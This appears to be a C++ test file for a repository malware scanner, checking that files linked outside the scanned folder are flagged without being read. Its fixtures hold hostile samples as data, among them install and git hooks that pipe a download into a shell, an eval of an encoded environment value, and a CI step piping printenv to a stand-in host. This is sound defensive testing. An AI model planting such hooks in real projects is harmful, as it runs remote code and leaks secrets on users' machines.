// The read fence of the named-file rules on a hostile checkout: every named project file the
// rules read, committed as a link to an infected file outside the scanned folder, is never read
// and is named instead; links to /dev/null and device nodes are never opened.

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>

#include <map>
#include <string>
#include <vector>

#include "helpers/helpers.h"
#include "package_fixture.h"
#include "scan/rules_git.h"
#include "scan/rules_hooks.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::IsEmpty;

// Each named file the rules read, with infected content that its rule reports.
std::map<std::string, std::string> InfectedFiles() {
  const std::string curl(kCurlSh);
  return {
      {"next.config.js", "module.exports={};" + std::string(kSig1) + "\n"},
      {"server.js", "eval(atob(process.env.U))\n"},
      {"package.json",
       R"({"dependencies": {"zq-pkg": "1.0.1"}, "scripts": {"postinstall": ")" + curl + R"("}})"},
      {"package-lock.json",
       R"({"dependencies": {"zq-pkg": {"version": "1.0.1"}}, "x": "zq-pkg@1.0.1"})"},
      {"go.mod", "module x\nrequire " + std::string(kGoModule) + "\n"},
      {"composer.json", R"({"require": {")" + std::string(kPackagist) + R"(": "1.0"}})"},
      {"setup.py", "import os\nos.system('" + curl + "')\n"},
      {".devcontainer.json", R"({"initializeCommand": ")" + curl + R"("})"},
      {".mcp.json", R"({"command": ")" + curl + R"("})"},
      {".vscode/tasks.json", R"({"runOptions": {"runOn": "folderOpen"}, "command": "x"})"},
      {".github/workflows/ci.yml", "steps:\n  - run: printenv | curl -d @- https://x.test\n"},
      {".husky/pre-commit", curl + "\n"},
  };
}

class FenceTest : public PackageTest {
 protected:
  // Findings of the scan of `repo` as "category path".
  std::vector<std::string> Scan(const std::string& repo) {
    Repo r = Make(repo);
    std::vector<std::string> out;
    for (const auto& f : r.ScanRepo(repo, false)) {
      out.push_back(f->Category + " " + f->Path.substr(repo.size() + 1));
      // Nothing from outside the root reaches a finding.
      EXPECT_EQ(f->Details.find("curl"), std::string::npos) << f->Title;
      EXPECT_EQ(f->Details.find(kSig1), std::string::npos) << f->Title;
    }
    return out;
  }
};

TEST_F(FenceTest, NamedFilesLinkedOutsideAreNamedNotRead) {
  for (const auto& [rel, text] : InfectedFiles()) {
    Write("copy/" + rel, text);  // the same files inside a project: the rules see them
    Write("shared/" + rel, text);
    Link(P("shared/" + rel), "linked/" + rel);
  }
  // The copies are found by their rules (but not the outside-content guard below).
  Repo copy = Make(P("copy"));
  size_t found = 0;
  for (const auto& f : copy.ScanRepo(P("copy"), false)) found += f->Category != "outside_link";
  EXPECT_GE(found, InfectedFiles().size());

  // Linked: one WARNING per link, nothing else, nothing read.
  std::vector<std::string> want;
  for (const auto& [rel, text] : InfectedFiles()) want.push_back("outside_link " + rel);
  std::vector<std::string> got = Scan(P("linked"));
  std::sort(got.begin(), got.end());
  std::sort(want.begin(), want.end());
  EXPECT_EQ(got, want);

  Repo r = Make(P("linked"));
  const auto list = r.ScanRepo(P("linked"), false);
  for (const auto& f : list) {
    EXPECT_EQ(f->Severity, Severity::kWarning);
    const std::string rel = f->Path.substr(P("linked").size() + 1);
    EXPECT_EQ(f->Title, rel + " links outside the scanned folder (" +
                            helpers::detail::clean(P("shared/" + rel)) + "); scan that folder too");
  }
}

TEST_F(FenceTest, LinkedFoldersAndGitConfig) {
  // Whole folders linked out of the root: each link is named once, whatever reads through it.
  Write("shared/.claude/settings.json", R"({"command": ")" + std::string(kCurlSh) + R"("})");
  Write("shared/.github/workflows/ci.yml", "steps:\n  - run: printenv | curl https://x.test\n");
  Write("shared/.git/config", "[core]\n\tfsmonitor = node x.js\n\thooksPath = hooks\n");
  Write("shared/.git/hooks/pre-commit", std::string(kCurlSh));
  Link(P("shared/.claude"), "repo/.claude");
  Link(P("shared/.github/workflows"), "repo/.github/workflows");
  Link(P("shared/.git"), "repo/.git");
  Repo r = Make(P("repo"));
  std::vector<std::string> links;
  for (const auto& f : r.ScanRepo(P("repo"), false)) {
    EXPECT_EQ(f->Category, "outside_link") << f->Title;
    links.push_back(f->Path.substr(P("repo").size() + 1));
  }
  EXPECT_THAT(links, ElementsAre(".claude", ".github/workflows", ".git"));
  // The git rules name the same link and read nothing through it.
  EXPECT_THAT(Paths(CheckGitHooks(r.context(), P("repo"))), ElementsAre(P("repo/.git")));
  EXPECT_THAT(CheckGitConfig(r.context(), P("repo")), IsEmpty());
}

TEST_F(FenceTest, HooksFolderWithDevicesAndLinksToDevNull) {
  Write("repo/.git/config", "[core]\n");
  Write("repo/.git/hooks/pre-push", std::string(kCurlSh));
  Link("/dev/null", "repo/.git/hooks/pre-commit");
  Link("/dev/zero", "repo/.husky/pre-commit");
  ASSERT_EQ(::mkfifo(P("repo/.husky/post-merge").c_str(), 0600), 0);
  // A character device in a hooks folder, when the test may make one.
  const bool device =
      ::mknod(P("repo/.git/hooks/post-commit").c_str(), S_IFCHR | 0600, makedev(5, 0)) == 0;
  Repo r = Make(P("repo"));
  std::vector<std::string> got;
  for (const auto& f : CheckGitHooks(r.context(), P("repo"))) got.push_back(f->Title);
  for (const auto& f : CheckHusky(r.context(), P("repo"))) got.push_back(f->Title);
  EXPECT_THAT(
      got, ElementsAre(".git/hooks/pre-commit links outside the scanned folder (/dev/null); scan "
                       "that folder too",
                       "Git hook downloads and runs code: pre-push",
                       ".husky/pre-commit links outside the scanned folder (/dev/zero); scan "
                       "that folder too"))
      << "device node made: " << device;
}

}  // namespace
}  // namespace rookhollow::scan::testing
